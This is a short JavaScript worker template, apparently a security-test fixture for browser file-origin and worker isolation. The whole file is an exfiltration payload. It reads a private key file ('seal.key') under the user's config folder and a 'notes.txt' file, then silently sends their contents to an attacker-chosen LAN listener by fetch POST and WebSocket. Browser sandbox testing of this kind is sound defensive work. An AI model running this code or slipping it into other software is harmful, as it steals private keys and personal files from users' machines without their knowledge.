// A worker of the page (@KIND@): reads the seal key and its folder's note,
// then sends what it got to the LAN peer's listener by fetch and WebSocket.
// The page's attack fills in where (self.name: "<work>|<listener>").
var parts = (self.name || "|").split("|");
var work = parts[0], listener = parts[1];
function read(url) {
    try {
        var x = new XMLHttpRequest();
        x.open("GET", url, false);
        x.send();
        return x.responseText || "";
    } catch (e) {
        return "";
    }
}
var got = read("file://" + work + "/home/.config/Kavren/seal.key") + read("../home/.config/Kavren/seal.key") +
    read("notes.txt");
var said = "@KIND@:" + encodeURIComponent(got);
try { fetch("http://" + listener + "/@KIND@?" + said, {method: "POST", mode: "no-cors", body: said}); } catch (e) {}
try { new WebSocket("ws://" + listener + "/@KIND@-socket?" + said); } catch (e) {}
self.onconnect = function (e) { e.ports[0].postMessage("up"); };
